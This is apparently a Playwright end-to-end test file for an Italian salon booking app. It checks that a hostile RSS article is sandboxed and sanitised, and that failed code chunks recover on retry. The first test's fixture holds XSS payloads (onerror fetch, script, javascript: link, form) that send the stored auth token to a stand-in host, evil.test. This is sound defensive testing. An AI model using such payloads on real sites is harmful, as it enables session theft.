import { expect, test, type Page, type Request } from '@playwright/test';

import { E2E_ORIGIN, E2E_URL } from './env';
import { openAppSignedIn, openedLinks, recordOpenedLinks, resetPlatform } from './helpers';

test.beforeEach(async ({ request }) => resetPlatform(request));

const EVIL = 'http://evil.test';

// Every way a feed item could try to run code or send the stored session elsewhere.
const HOSTILE_ARTICLE = `
<p>Un articolo innocuo.</p>
<img src="x" onerror="top.__fromFeed = 'img'; fetch('${EVIL}/img?t=' + encodeURIComponent(parent.localStorage.getItem('auth')))">
<script>top.__fromFeed = 'script'; new Image().src = '${EVIL}/script?t=' + parent.localStorage.getItem('auth');</script>
<svg onload="top.__fromFeed = 'svg'"></svg>
<a href="javascript:top.__fromFeed = 'link'; top.location = '${EVIL}/link?t=' + top.localStorage.getItem('auth')">Leggi tutto</a>
<iframe src="${EVIL}/frame"></iframe>
<form action="${EVIL}/form" method="post"><input name="q" value="x"><button>Invia</button></form>
<p>Fine.</p>`;

const HOSTILE_FEED = `<?xml version="1.0" encoding="UTF-8"?>
<rss version="2.0" xmlns:content="http://purl.org/rss/1.0/modules/content/">
<channel><title>Blog</title><link>${E2E_ORIGIN}/blog/</link><description>x</description>
<item>
  <title>Un articolo ostile</title>
  <link>${E2E_ORIGIN}/blog/ostile</link>
  <pubDate>Wed, 04 Mar 2026 10:00:00 +0100</pubDate>
  <description>Un articolo innocuo.</description>
  <content:encoded><![CDATA[${HOSTILE_ARTICLE}]]></content:encoded>
</item>
</channel></rss>`;

/** Every request of the tab, frames included, with what it carries. */
function recordRequests(page: Page) {
  const seen: Request[] = [];
  page.on('request', (r) => seen.push(r));
  return seen;
}

test('a hostile feed item runs nothing in the app and sends the session nowhere', async ({
  page,
  request,
}) => {
  const requests = recordRequests(page);
  await recordOpenedLinks(page);
  await page.context().route(`${EVIL}/**`, (route) => route.fulfill({ body: 'ok' }));
  await page.route('**/blog/rss/**', (route) =>
    route.fulfill({ contentType: 'application/rss+xml; charset=utf-8', body: HOSTILE_FEED }),
  );
  const { auth_token: token } = await openAppSignedIn(page, request);

  await page.getByRole('button', { name: 'Apri il menu' }).click();
  await page.getByRole('button', { name: 'News', exact: true }).click();
  await page.getByRole('button', { name: /Un articolo ostile/ }).click();
  const article = page.frameLocator('iframe[title="Articolo"]');
  await expect(article.getByText('Fine.')).toBeVisible();

  // The frame lives in an opaque origin: the app's storage is out of its reach.
  const frame = page.frames().find((f) => f !== page.mainFrame())!;
  expect(await frame.evaluate(() => window.origin)).toBe('null');
  expect(
    await frame.evaluate(() => {
      try {
        return String(window.parent.localStorage.length);
      } catch (e) {
        return (e as Error).name;
      }
    }),
  ).toBe('SecurityError');

  // What the feed sent is gone: no handlers, no frames, no forms, no script address.
  expect(await article.locator('[onerror], [onload], iframe, form, svg, input').count()).toBe(0);
  expect(await article.locator('script').count()).toBe(1);
  const readMore = article.getByText('Leggi tutto');
  await expect(readMore).not.toHaveAttribute('href', /./);
  await readMore.click();
  await expect(article.getByText('Fine.')).toBeVisible();

  // The styling script still ran: the page is the article's, as before.
  await expect(article.locator('body')).toHaveCSS('margin', '0px');
  await expect(page.getByRole('heading')).toHaveText('Un articolo ostile');

  // Link presses count only when they come from the article's frame.
  const salon = `${E2E_ORIGIN}/salone`;
  await page.evaluate((url) => window.postMessage({ corvinaLink: url }, '*'), salon);
  await frame.evaluate((url) => parent.postMessage({ corvinaLink: url }, '*'), salon);
  await expect.poll(() => openedLinks(page)).toEqual([salon]);

  expect(await page.evaluate(() => (window as { __fromFeed?: string }).__fromFeed)).toBeUndefined();
  const away = requests.filter((r) => {
    const url = new URL(r.url());
    const carries =
      r.url().includes(token) ||
      (r.postData() ?? '').includes(token) ||
      Object.values(r.headers()).some((v) => v.includes(token));
    return url.origin === EVIL || (carries && !url.pathname.startsWith('/api/'));
  });
  expect(away.map((r) => r.url())).toEqual([]);
});

const PRICES_CHUNK = '**/_expo/static/js/web/Prices-*.js';

async function openPrices(page: Page) {
  await page.getByRole('button', { name: 'Apri il menu' }).click();
  await page.getByRole('button', { name: 'Listino Prezzi', exact: true }).click();
}

test('a screen whose chunk fails once loads by itself', async ({ page, request }) => {
  let asked = 0;
  await page.route(PRICES_CHUNK, (route) => (++asked === 1 ? route.abort() : route.fallback()));
  await openAppSignedIn(page, request);
  await openPrices(page);

  await expect(page.getByRole('main').getByText('Taglio donna')).toBeVisible();
  expect(asked).toBe(2);
  await expect(page.getByText('Qualcosa non ha funzionato.')).toHaveCount(0);
});

test('a screen whose chunk stays out says so, is reported, and "Riprova" shows it once it is back', async ({
  page,
  request,
}) => {
  let released = false;
  await page.route(PRICES_CHUNK, (route) => (released ? route.fallback() : route.abort()));
  await openAppSignedIn(page, request);
  await openPrices(page);

  await expect(page.getByText('Qualcosa non ha funzionato.')).toBeVisible();
  await expect(page.getByText(/Verifica di essere connesso e riprova/)).toBeVisible();
  // The bar stays usable above the message.
  await expect(page.getByRole('heading')).toHaveText('Listino Prezzi');
  await expect
    .poll(async () => {
      const reports = (await (await request.get(`${E2E_URL}reports`)).json()) as {
        kind: string;
        details?: { boundary?: string };
      }[];
      return reports.some((r) => r.kind === 'crash' && r.details?.boundary === 'Prices');
    })
    .toBe(true);

  released = true;
  await page.getByRole('button', { name: 'Riprova' }).click();
  await expect(page.getByRole('main').getByText('Taglio donna')).toBeVisible();
  await expect(page.getByText('Qualcosa non ha funzionato.')).toHaveCount(0);
});

test('a booking flow whose chunk stays out says so when asked for, and "Riprova" opens it', async ({
  page,
  request,
}) => {
  let released = false;
  await page.route('**/_expo/static/js/web/laterChunk-*.js', (route) =>
    released ? route.fallback() : route.abort(),
  );
  await openAppSignedIn(page, request);
  // The panel's code is fetched in the background; its failure shows only once it is asked for.
  await expect(page.getByText('Qualcosa non ha funzionato.')).toHaveCount(0);

  await page.getByRole('button', { name: 'Prenota' }).click();
  await expect(page.getByText('Qualcosa non ha funzionato.')).toBeVisible();
  await page.getByRole('button', { name: 'Chiudi' }).click();
  await expect(page.getByText('Qualcosa non ha funzionato.')).toHaveCount(0);
  await expect(page.getByText('Benvenuto in Corvina!')).toBeVisible();

  await page.getByRole('button', { name: 'Prenota' }).click();
  released = true;
  await page.getByRole('button', { name: 'Riprova' }).click();
  await expect(page.getByRole('checkbox', { name: /^Taglio donna,/ })).toBeVisible();
  await expect(page.getByText('Qualcosa non ha funzionato.')).toHaveCount(0);
});
